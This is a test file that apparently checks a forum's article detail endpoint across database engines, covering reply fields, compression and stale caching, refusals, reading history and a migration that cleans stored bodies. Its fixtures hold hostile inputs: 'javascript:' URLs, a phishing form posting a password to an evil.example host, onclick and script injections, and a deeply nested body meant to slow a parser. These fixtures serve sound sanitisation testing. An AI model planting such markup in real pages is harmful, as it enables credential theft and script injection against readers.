/*
 * Runs the article detail endpoint on a test server, once per database engine, and compares its
 * replies with rows the tests write themselves. Requests mostly pass through the `detail` helper,
 * with or without a member's credentials, and refusals are compared with one shared text. Two
 * tests go below the endpoint: one calls the migration that cleans stored bodies, the other drives
 * `DetailBatches` over a database handle that records its SQL. Several tests read, change a row
 * directly in the database and read again, so a reply or body kept from before the change would
 * show up as a failure.
 */
import zlib from 'node:zlib';
import { describe, expect, it } from 'vitest';
import compress from '@fastify/compress';
import Fastify from 'fastify';
import { COMPRESSION } from '../src/http/compression.js';
import { Ops } from '@quorvin/protocol';
import type { ArticleDetail } from '@quorvin/protocol';
import type { CompiledQuery, Kysely } from 'kysely';
import { up as cleanStoredBodies } from '../src/db/migrations/020_clean_article_bodies.js';
import { testEngines } from './harness.js';
import { DetailBatches } from '../src/articles/detailBatches.js';
import type { ServerContext } from '../src/context.js';
import { sql } from 'kysely';
import { addArticle, addPicture, addPost, authorAndReader, get, wearTag } from './content.js';

/**
 * Deleted, hidden, draft, blacklisted and unknown articles are all refused with this same text, so
 * the refusal does not tell a reader which case applied.
 */
const GONE = '文章不存在或已删除';

describe.each(testEngines)('GetArticeInfo (%s)', (engine) => {
  const cast = authorAndReader(engine);

  // Leaving out `auth` asks as a signed-out visitor.
  const detail = (id: number, auth?: string) => get<ArticleDetail>(cast.h, Ops.GetArticeInfo.path, { ArticelId: id }, auth);
  // Reads write their history row behind the request: settled first, as the table is read directly.
  const history = async (memberId: number, articleId: number) =>
    (await cast.h.app.settleWrites(), cast.h.db).selectFrom('browsing_history').selectAll().where('member_id', '=', memberId).where('article_id', '=', articleId).executeTakeFirst();

  it('answers every field of the detail, with the reader\'s marks and the body as stored', async () => {
    // The tag's icon is expected back as the bare path given here, unlike the cover and the video,
    // which gain the host.
    await wearTag(cast.h, cast.author.id, '/static/detail-tag.png');
    // `Promise.all` keeps the order of its input, so the first id belongs to kind 1 and the second
    // to kind 2 whichever insert finishes first. The reply must return them as `CategoryId1` and
    // `CategoryId2` in that order.
    const [ability, direction] = await Promise.all(
      [1, 2].map(async (kind) => (await cast.h.db.insertInto('categories').values({ kind, name: kind === 1 ? '沟通' : '职场' }).returning('id').executeTakeFirstOrThrow()).id),
    );
    const cover = await addPicture(cast.h, cast.author.id, 'detail-cover.png');
    const id = await addArticle(cast.h, cast.author.id, { title: '长文', coverFileId: cover, categoryIds: [ability as number, direction as number] });
    // Writing the row directly puts values in it that the reply has to sort out itself. The
    // `javascript:` voice must come back empty, and each half of the comma-separated video must
    // gain the host. Of the four links only the http and https ones remain, the last one trimmed
    // of its spaces.
    await cast.h.db
      .updateTable('articles')
      .set({
        content: '<p>正文<a rel="noopener noreferrer nofollow">链接</a></p>',
        content_text: '正文链接',
        video: '/files/videos/v.mp4,/files/pictures/v.jpg',
        voice: 'javascript:alert(1)',
        voice_time: 12,
        links: JSON.stringify(['https://example.com/a', 'javascript:alert(1)', 'ftp://example.com/f', ' http://example.com/b ']),
        is_featured: 1,
      })
      .where('id', '=', id)
      .execute();
    await cast.h.db.insertInto('article_mentions').values({ article_id: id, member_id: cast.reader.id }).execute();
    // Type 1 turns on `IsGainLike` and type 2 `IsCollect`. Both calls touch the same article, yet
    // `GainLikeCount` is expected to be 1, so collecting must not count as a like.
    const actions: [string, Record<string, number>][] = [
      [Ops.SetGainLike.path, { Type: 1, ArticelId: id, CommentId: 0, PostsId: 0 }],
      [Ops.SetGainLike.path, { Type: 2, ArticelId: id, CommentId: 0, PostsId: 0 }],
      [Ops.Follow.path, { FollowUserId: cast.author.id }],
    ];
    // Sent one after another and checked at once: a refused action would otherwise surface only
    // later, as a missing mark in the reply.
    for (const [path, query] of actions) expect((await get(cast.h, path, query, cast.readerAuth)).code).toBe(0);

    const reply = await detail(id, cast.readerAuth);
    expect(reply.code, reply.msg).toBe(0);
    const data = reply.data as ArticleDetail;
    // `toMatchObject` ignores fields that are not listed but compares arrays in full, so one extra
    // link, tag or mention would fail here.
    expect(data).toMatchObject({
      Id: id,
      Title: '长文',
      IsBoutique: true,
      UserId: cast.author.id,
      UserName: '作者',
      UserTagList: ['/static/detail-tag.png'],
      Cover: cover,
      CoverUrl: 'http://forum.test/files/pictures/detail-cover.png',
      CategoryName1: '沟通',
      CategoryName2: '职场',
      CategoryId1: ability,
      CategoryId2: direction,
      IsGainLike: true,
      GainLikeCount: 1,
      IsCollect: true,
      IsFollow: true,
      LastViewPage: 0,
      Vedio: 'http://forum.test/files/videos/v.mp4,http://forum.test/files/pictures/v.jpg',
      Voice: '',
      VoiceTime: 12,
      LinkList: ['https://example.com/a', 'http://example.com/b'],
      Link: 'https://example.com/a,http://example.com/b',
      AtUserList: [{ Id: cast.reader.id, Name: '读者' }],
      Content: '<p>正文<a rel="noopener noreferrer nofollow">链接</a></p>',
      Content1: '正文链接',
      CreateTime: '2026-12-23T10:00:00',
    });

    // The author sees the same article without the reader's marks.
    expect((await detail(id, cast.authorAuth)).data).toMatchObject({ IsGainLike: false, IsCollect: false, IsFollow: false });
  });

  it('reads a stored body without parsing it: a hostile one costs a reader no more than any other', async () => {
    const id = await addArticle(cast.h, cast.author.id);
    // The body nests 66,000 elements and is 462,001 characters long: 66,000 × 3 for the opening
    // tags, 66,000 × 4 for the closing ones and one character of text.
    const deep = `${'<b>'.repeat(66_000)}深${'</b>'.repeat(66_000)}`;
    await cast.h.db.updateTable('articles').set({ content: deep, content_text: '深' }).where('id', '=', id).execute();
    const started = performance.now();
    // The three reads share one time limit, so the first read of the body counts as well as the
    // repeats.
    for (let i = 0; i < 3; i++) expect((await detail(id)).code).toBe(0);
    expect(performance.now() - started).toBeLessThan(1_000);
  });

  it('the upgrade cleans every stored article and post body once, by the allow-list of the way in, its words beside it', async () => {
    const hostile = await addArticle(cast.h, cast.author.id);
    const deep = await addArticle(cast.h, cast.author.id);
    const clean = await addArticle(cast.h, cast.author.id);
    // Mixes what has to go with what has to stay. The `form` loses its tag but keeps its words,
    // while `button` and `script` disappear together with their text. `style` and `onclick` are
    // removed from elements that remain, and the picture survives with its address.
    const phishing =
      '<div style="position:fixed;inset:0;background:#fff"><form action="https://evil.example/steal">账号异常，请重新登录' +
      '<input name="password" type="password"><button>登录</button></form><img src="https://evil.example/pixel.png"></div>' +
      '<p onclick="steal()">正文<script>alert(1)</script><video src="https://evil.example/v.mp4"></video></p>';
    // `content_text` is emptied here and for the deep body, so the words expected below can only
    // come from the upgrade.
    await cast.h.db.updateTable('articles').set({ content: phishing, content_text: '' }).where('id', '=', hostile).execute();
    // The escaped ampersand tells the two columns apart: it must stay `&amp;` in the markup and
    // become a plain `&` in the text. The nested `b` elements all go, and the bare words end up in
    // a paragraph.
    await cast.h.db.updateTable('articles').set({ content: `${'<b>'.repeat(66_000)}深&amp;浅${'</b>'.repeat(66_000)}`, content_text: '' }).where('id', '=', deep).execute();
    // This row already has the cleaned form and must come through unchanged.
    await cast.h.db.updateTable('articles').set({ content: '<p>正文</p>', content_text: '正文' }).where('id', '=', clean).execute();
    const post = await addPost(cast.h, cast.author.id);
    await cast.h.db.updateTable('posts').set({ content: phishing }).where('id', '=', post).execute();

    const started = performance.now();
    // Called by hand, because the rows were written after the tables had been set up. The time
    // limit covers the whole pass, the deeply nested body included.
    await cleanStoredBodies(cast.h.db as unknown as Kysely<unknown>);
    expect(performance.now() - started).toBeLessThan(2_000);
    // The articles were added one after another, so ordering by id gives hostile, deep, clean and
    // the list can be compared by position.
    const rows = await cast.h.db.selectFrom('articles').select(['id', 'content', 'content_text']).where('id', 'in', [hostile, deep, clean]).orderBy('id').execute();
    expect(rows).toEqual([
      { id: hostile, content: '<div>账号异常，请重新登录<img src="https://evil.example/pixel.png" /></div><p>正文</p>', content_text: '账号异常，请重新登录\n正文' },
      { id: deep, content: '<p>深&amp;浅</p>', content_text: '深&浅' },
      { id: clean, content: '<p>正文</p>', content_text: '正文' },
    ]);
    // The post held the same markup as the first article, so both tables must end with the same
    // cleaned body.
    expect((await cast.h.db.selectFrom('posts').select('content').where('id', '=', post).executeTakeFirstOrThrow()).content).toBe(rows[0]!.content);
  });

  it('a compressed detail goes out byte for byte as the compression plugin makes it, and is never stale', async () => {
    const id = await addArticle(cast.h, cast.author.id);
    // Two hundred paragraphs make a body of several thousand characters with much repetition,
    // which gives the compression real work.
    const long = Array.from({ length: 200 }, (_, i) => `<p>第${i}段，长文的正文。</p>`).join('');
    await cast.h.db.updateTable('articles').set({ content: long, content_text: long.replace(/<[^>]+>/g, '') }).where('id', '=', id).execute();
    // The fan's like makes a third kind of reply: the mark is on for the fan and off for the
    // reader and the signed-out visitor, while all three see the count of 1.
    const fan = (await cast.h.addSignedIn({ name: '粉丝' })).auth;
    expect((await get(cast.h, Ops.SetGainLike.path, { Type: 1, ArticelId: id, CommentId: 0, PostsId: 0 }, fan)).code).toBe(0);
    // The yardstick: the plugin compressing the reply's text, as it does every reply built afresh.
    const plugin = Fastify();
    // Registered with the server's own `COMPRESSION` options, so a difference in bytes cannot come
    // from different settings.
    await plugin.register(compress, COMPRESSION);
    // The route below reads this variable when it is asked, so a single plugin instance can serve
    // each viewer's text in turn.
    let text = '';
    plugin.get('/detail', (_request, reply) => reply.type('application/json; charset=utf-8').send(text));
    // Uses `inject` directly instead of the `get` helper because the comparison needs the raw
    // bytes and the headers.
    const ask = (auth: string | undefined, headers: Record<string, string>) =>
      cast.h.app.inject({ method: 'GET', url: `/${Ops.GetArticeInfo.path}?ArticelId=${id}`, headers: { ...headers, ...(auth ? { authorization: auth } : {}) } });
    const decoded = (sent: Awaited<ReturnType<typeof ask>>) => {
      const encoding = sent.headers['content-encoding'];
      // Follows the encoding the reply declares; a reply without one is read as it stands.
      const bytes = encoding === 'gzip' ? zlib.gunzipSync(sent.rawPayload) : encoding === 'br' ? zlib.brotliDecompressSync(sent.rawPayload) : sent.rawPayload;
      return JSON.parse(bytes.toString()) as { data: ArticleDetail };
    };
    // Covers both encodings offered, one alone, gzip ruled out by `q=0`, a wildcard, no encoding
    // wanted, and the plugin's opt-out header, which must win although gzip is accepted.
    const encodings: Record<string, string>[] = [{ 'accept-encoding': 'br, gzip' }, { 'accept-encoding': 'br' }, { 'accept-encoding': 'gzip;q=0, br' }, { 'accept-encoding': '*' }, { 'accept-encoding': 'identity' }, { 'accept-encoding': 'gzip', 'x-no-compression': '1' }];
    try {
      for (const auth of [undefined, cast.readerAuth, fan]) {
        // Asked without `accept-encoding` to obtain this viewer's plain text, which the plugin
        // then compresses. The loop therefore checks how the reply is encoded; its contents are
        // checked further down.
        text = (await ask(auth, {})).payload;
        for (const headers of encodings) {
          const made = await plugin.inject({ method: 'GET', url: '/detail', headers });
          // Twice: the second is the reply kept from the first.
          for (const round of [1, 2]) {
            const sent = await ask(auth, headers);
            const what = `${auth === fan ? 'fan' : auth ? 'reader' : 'signed out'}, ${JSON.stringify(headers)}, ${round}`;
            expect(sent.statusCode, what).toBe(200);
            // Compares the compressed bytes themselves, so a payload that merely decodes to the
            // same text would not be enough.
            expect(sent.rawPayload.equals(made.rawPayload), what).toBe(true);
            for (const name of ['content-type', 'content-encoding', 'vary']) expect(sent.headers[name], `${what}: ${name}`).toEqual(made.headers[name]);
            // The header is checked only when present, and it must count the bytes actually sent,
            // not the length of the text before compression.
            if (sent.headers['content-length'] !== undefined) expect(Number(sent.headers['content-length']), what).toBe(sent.rawPayload.length);
          }
        }
      }
      // What changed since a reply was kept shows at once: a like (the liker's mark and
      // everyone's count), a comment's count, the mentions.
      const phone = { 'accept-encoding': 'br, gzip' };
      // The 1 is the fan's like. After the reader's own like the count is 2 for everyone, but the
      // mark is on only for the reader.
      expect(decoded(await ask(cast.readerAuth, phone)).data).toMatchObject({ IsGainLike: false, GainLikeCount: 1 });
      expect((await get(cast.h, Ops.SetGainLike.path, { Type: 1, ArticelId: id, CommentId: 0, PostsId: 0 }, cast.readerAuth)).code).toBe(0);
      expect(decoded(await ask(cast.readerAuth, phone)).data).toMatchObject({ IsGainLike: true, GainLikeCount: 2 });
      expect(decoded(await ask(undefined, phone)).data).toMatchObject({ IsGainLike: false, GainLikeCount: 2 });
      // This write and the next go straight to the database and not through an endpoint, so no
      // request handler can have discarded a kept reply because of them.
      await cast.h.db.updateTable('articles').set({ comment_count: 5 }).where('id', '=', id).execute();
      await cast.h.db.insertInto('article_mentions').values({ article_id: id, member_id: cast.author.id }).execute();
      expect(decoded(await ask(undefined, phone)).data).toMatchObject({ CommentCount: 5, AtUserList: [{ Id: cast.author.id, Name: '作者' }] });
      // A body edited to another of the same length, then its words emptied.
      const edited = long.replace('第7段', '第8段');
      // `replace` changes only the first match, paragraph 7, and swaps one digit for another. The
      // length stays the same and `content_text` is untouched, so a check on either would miss the
      // edit.
      await cast.h.db.updateTable('articles').set({ content: edited }).where('id', '=', id).execute();
      expect(decoded(await ask(undefined, phone)).data.Content).toBe(edited);
      await cast.h.db.updateTable('articles').set({ content_text: '' }).where('id', '=', id).execute();
      expect(decoded(await ask(undefined, phone)).data).toMatchObject({ Content: edited, Content1: '' });
      // Repeated without `accept-encoding`, so the uncompressed reply is shown to be current as
      // well.
      expect((await ask(undefined, {})).json().data).toMatchObject({ Content: edited, Content1: '' });
    } finally {
      // In `finally`, because a failed expectation throws and would otherwise leave the plugin's
      // server open.
      await plugin.close();
    }
  });

  it('readers opening at once each get their own marks and refusals, and a body changed meanwhile on their next read', async () => {
    const shown = await addArticle(cast.h, cast.author.id);
    const hidden = await addArticle(cast.h, cast.author.id);
    // With `is_deleted` at 2 the author can still open the article while others are refused. A
    // value of 1 refuses the author too, as a later test shows.
    await cast.h.db.updateTable('articles').set({ is_deleted: 2 }).where('id', '=', hidden).execute();
    const refused = await addArticle(cast.h, cast.author.id);
    const draft = await addArticle(cast.h, cast.author.id, { draft: true });
    const fan = await cast.h.addSignedIn({ name: '粉丝' });
    const follower = await cast.h.addSignedIn({ name: '关注者' });
    const like = (type: number, auth: string) => get(cast.h, Ops.SetGainLike.path, { Type: type, ArticelId: shown, CommentId: 0, PostsId: 0 }, auth);
    expect((await like(1, fan.auth)).code).toBe(0);
    expect((await like(2, fan.auth)).code).toBe(0);
    expect((await get(cast.h, Ops.Follow.path, { FollowUserId: cast.author.id }, follower.auth)).code).toBe(0);
    // Blacklisting concerns only the member who did it: the fan is refused this article below,
    // while the follower still gets it.
    expect((await get(cast.h, Ops.JoinBlackList.path, { Type: 1, Id: refused }, fan.auth)).code).toBe(0);

    // Asked together, so they are read together where the engine allows it.
    const cases: [number, string | undefined, Partial<ArticleDetail> | null][] = [
      [shown, fan.auth, { Id: shown, IsGainLike: true, IsCollect: true, IsFollow: false, GainLikeCount: 1 }],
      [shown, follower.auth, { Id: shown, IsGainLike: false, IsCollect: false, IsFollow: true, GainLikeCount: 1 }],
      [shown, undefined, { Id: shown, IsGainLike: false, IsFollow: false }],
      [hidden, follower.auth, null],
      [hidden, cast.authorAuth, { Id: hidden }],
      [refused, fan.auth, null],
      [refused, follower.auth, { Id: refused }],
      [draft, fan.auth, null],
      [draft, cast.authorAuth, { Id: draft }],
      [2 ** 31, fan.auth, null],
    ];
    // All the requests start before any is awaited, which gives the server the chance to read them
    // together. The replies come back in the order of `cases`, so the index links each one to its
    // expectation.
    const replies = await Promise.all(cases.map(([id, auth]) => detail(id, auth)));
    replies.forEach((reply, i) => {
      const [id, , expected] = cases[i]!;
      // A `null` expectation stands for a refusal. `toEqual` then also rules out any article data
      // travelling along with it.
      if (expected) expect(reply.data, `case ${i}`).toMatchObject({ ...expected, Content: '<p>正文</p>' });
      else expect(reply, `case ${i}`).toEqual({ code: 1, msg: GONE });
      // Catches replies mixed up between articles. A refusal has no data, so `?? id` lets it pass
      // this check.
      expect(reply.data?.Id ?? id).toBe(id);
    });

    // Written by another process (straight to the database) after it was read: every reader's next read has it.
    await cast.h.db.updateTable('articles').set({ content: '<p>改过</p>', content_text: '改过' }).where('id', '=', shown).execute();
    const again = await Promise.all([fan.auth, follower.auth, undefined].map((auth) => detail(shown, auth)));
    for (const reply of again) expect(reply.data).toMatchObject({ Content: '<p>改过</p>', Content1: '改过' });
    // The article has been read several times by now, and the refusal must still take effect on
    // the very next read.
    await cast.h.db.updateTable('articles').set({ is_deleted: 1 }).where('id', '=', shown).execute();
    expect(await detail(shown)).toEqual({ code: 1, msg: GONE });
  });

  // Limited to Postgres because it calls the SQL function `article_details` directly and expects
  // several questions to be answered by one statement.
  it.runIf(engine === 'postgres')('reads the details asked in one turn in one call, each with its own marks, and sends a body only when the row changed', async () => {
    const shown = await addArticle(cast.h, cast.author.id);
    const hidden = await addArticle(cast.h, cast.author.id);
    await cast.h.db.updateTable('articles').set({ is_deleted: 2, content_text: '正文' }).where('id', '=', hidden).execute();
    const fan = await cast.h.addSignedIn({ name: '粉丝二' });
    expect((await get(cast.h, Ops.SetGainLike.path, { Type: 1, ArticelId: shown, CommentId: 0, PostsId: 0 }, fan.auth)).code).toBe(0);
    // Only these three fields exist on the context; the double cast hides the rest from the type
    // checker. Code under `DetailBatches` that needs another field would find it undefined here.
    const ctx = { db: cast.h.db, dialect: 'postgres', clock: () => cast.h.clock.now() } as unknown as ServerContext;
    const batches = new DetailBatches(ctx);
    const calls: string[] = [];
    const db = cast.h.db;
    // Swapped in after `batches` was built, so the recording works only as long as the handle is
    // taken from `ctx` at the time of a call.
    (ctx as { db: unknown }).db = new Proxy(db, {
      get: (target, name) => {
        // Notes the SQL and then runs it on the real handle. Only calls to `executeQuery` made on
        // the proxy are counted.
        if (name === 'executeQuery') return (query: CompiledQuery) => (calls.push(query.sql), target.executeQuery(query));
        const value: unknown = Reflect.get(target, name, target);
        // Methods are bound to the real handle because private class fields cannot be reached
        // through a proxy. What they call internally therefore bypasses the recorder.
        return typeof value === 'function' ? value.bind(target) : value;
      },
    });

    // Member 0 stands for a signed-out visitor. The five questions are asked in one turn and mix
    // two readers of one article, a hidden article seen by a stranger and by its author, and an
    // unknown id.
    const rows = await Promise.all([batches.ask(fan.member.id, shown), batches.ask(0, shown), batches.ask(cast.reader.id, hidden), batches.ask(cast.author.id, hidden), batches.ask(fan.member.id, 999_999)]);
    expect(calls).toHaveLength(1);
    // `row &&` keeps a refused or unknown article as `undefined`, so the position of each answer
    // is checked too.
    expect(rows.map((row) => row && { id: row.id, liked: row.is_liked, content: row.content })).toEqual([
      { id: shown, liked: 1, content: '<p>正文</p>' },
      { id: shown, liked: 0, content: '<p>正文</p>' },
      undefined,
      { id: hidden, liked: 0, content: '<p>正文</p>' },
      undefined,
    ]);

    // The row as it stands: its bodies stay in the database, the server uses its own copy.
    const body = (version: string | null) =>
      sql<{ version: string; content: string | null; content_text: string | null }>`SELECT version, content, content_text FROM article_details(ARRAY[0], ARRAY[${shown}::int], ARRAY[${version}::text], ARRAY['s'], 1, 1, 'read', '', '')`.execute(cast.h.db);
    // Passing `null` as the version says that no copy is held, so this call returns the current
    // version to compare with.
    const [first] = (await body(null)).rows;
    // With the version unchanged the row still comes back, but both bodies are null, which spares
    // sending them again.
    expect((await body(first!.version)).rows).toEqual([{ version: first!.version, content: null, content_text: null }]);
    // Any change of the row is a new version, and the bodies come again.
    await cast.h.db.updateTable('articles').set((eb) => ({ like_count: eb('like_count', '+', 0) })).where('id', '=', shown).execute();
    // Adding 0 leaves every value as it was, yet Postgres writes a new row version for any update.
    // The version must therefore differ and the body be sent again: a needless resend is accepted,
    // a missed change is not.
    const [changed] = (await body(first!.version)).rows;
    expect(changed).toMatchObject({ content: '<p>正文</p>' });
    expect(changed!.version).not.toBe(first!.version);
    await cast.h.db.updateTable('articles').set({ content: '<p>新的</p>' }).where('id', '=', shown).execute();
    // Asked twice on purpose: the first answer has to replace the copy held from before the edit,
    // and the second must not fall back to it.
    expect((await batches.ask(0, shown))?.content).toBe('<p>新的</p>');
    expect((await batches.ask(0, shown))?.content).toBe('<p>新的</p>');
  });

  it('works signed out, with every mark off and nothing recorded', async () => {
    const id = await addArticle(cast.h, cast.author.id);
    const reply = await detail(id);
    expect(reply.code).toBe(0);
    expect(reply.data).toMatchObject({ Id: id, IsGainLike: false, IsCollect: false, IsFollow: false, LastViewPage: 0 });
    expect(await cast.h.db.selectFrom('browsing_history').select('id').where('article_id', '=', id).execute()).toEqual([]);
  });

  it('records the view and offers the comment page last read', async () => {
    const id = await addArticle(cast.h, cast.author.id);
    const stamp = cast.h.clock.now().toISOString();
    // At ten per page, 65 comments fill six pages and leave five for a seventh, so the page 7
    // asked for below really exists.
    await cast.h.db
      .insertInto('comments')
      .values(Array.from({ length: 65 }, (_, i) => ({ member_id: cast.author.id, data_kind: 1, data_id: id, level: 1, content: `第${i + 1}条`, created_at: stamp, updated_at: stamp })))
      .execute();

    await detail(id, cast.readerAuth);
    const first = await history(cast.reader.id, id);
    // The first view creates the history row with page 0, stamped with the test clock, which has
    // not moved since `stamp` was taken.
    expect(first).toMatchObject({ last_comment_page: 0, updated_at: stamp });

    // Reading a page of comments is what stores the place; the detail request only reports it.
    const page7 = await get(cast.h, Ops.GetComment.path, { page: 7, pageSize: 10, Type: 1, DataId: id, ViewType: 0, UserId: 0 }, cast.readerAuth);
    expect(page7.code).toBe(0);
    // Moves the clock by a minute so that the second view's `updated_at` can be told from the
    // first.
    cast.h.clock.advance(60_000);
    expect((await detail(id, cast.readerAuth)).data?.LastViewPage).toBe(7);
    // The same id shows that the second view updated the existing row, and the 7 shows that it did
    // not reset the stored page.
    expect(await history(cast.reader.id, id)).toMatchObject({ id: first?.id, last_comment_page: 7, updated_at: cast.h.clock.now().toISOString() });
    // Another member's place is their own.
    expect((await detail(id, cast.authorAuth)).data?.LastViewPage).toBe(0);
  });

  it('refuses deleted articles, other members\' drafts and blacklisted ones; the author opens a draft', async () => {
    const deleted = await addArticle(cast.h, cast.author.id);
    await cast.h.db.updateTable('articles').set({ is_deleted: 1 }).where('id', '=', deleted).execute();
    const draft = await addArticle(cast.h, cast.author.id, { draft: true });
    const blacklisted = await addArticle(cast.h, cast.author.id);
    expect((await get(cast.h, Ops.JoinBlackList.path, { Type: 1, Id: blacklisted }, cast.readerAuth)).code).toBe(0);

    // The last ids test the edges: 2 ** 31 is one more than a signed 32-bit integer can hold, and
    // 0 is no article. Both must be refused like any unknown id instead of failing in the
    // database.
    for (const [id, auth] of [
      [deleted, cast.readerAuth],
      [deleted, cast.authorAuth],
      [draft, cast.readerAuth],
      [draft, undefined],
      [blacklisted, cast.readerAuth],
      [999999, cast.readerAuth],
      [2 ** 31, cast.readerAuth],
      [0, undefined],
    ] as const) {
      expect(await detail(id, auth)).toEqual({ code: 1, msg: GONE });
    }
    // The blacklist entry belongs to the reader, so the author and a signed-out visitor still open
    // the article.
    expect((await detail(blacklisted, cast.authorAuth)).code).toBe(0);
    expect((await detail(blacklisted)).code).toBe(0);

    expect((await detail(draft, cast.authorAuth)).data).toMatchObject({ Id: draft });
    // An author opening their own draft must leave no history row.
    expect(await history(cast.author.id, draft)).toBeUndefined();
    // Without an id the request must still be answered with code 1; the wording is left open.
    expect(await get(cast.h, Ops.GetArticeInfo.path, {}, cast.readerAuth)).toMatchObject({ code: 1 });
  });
});
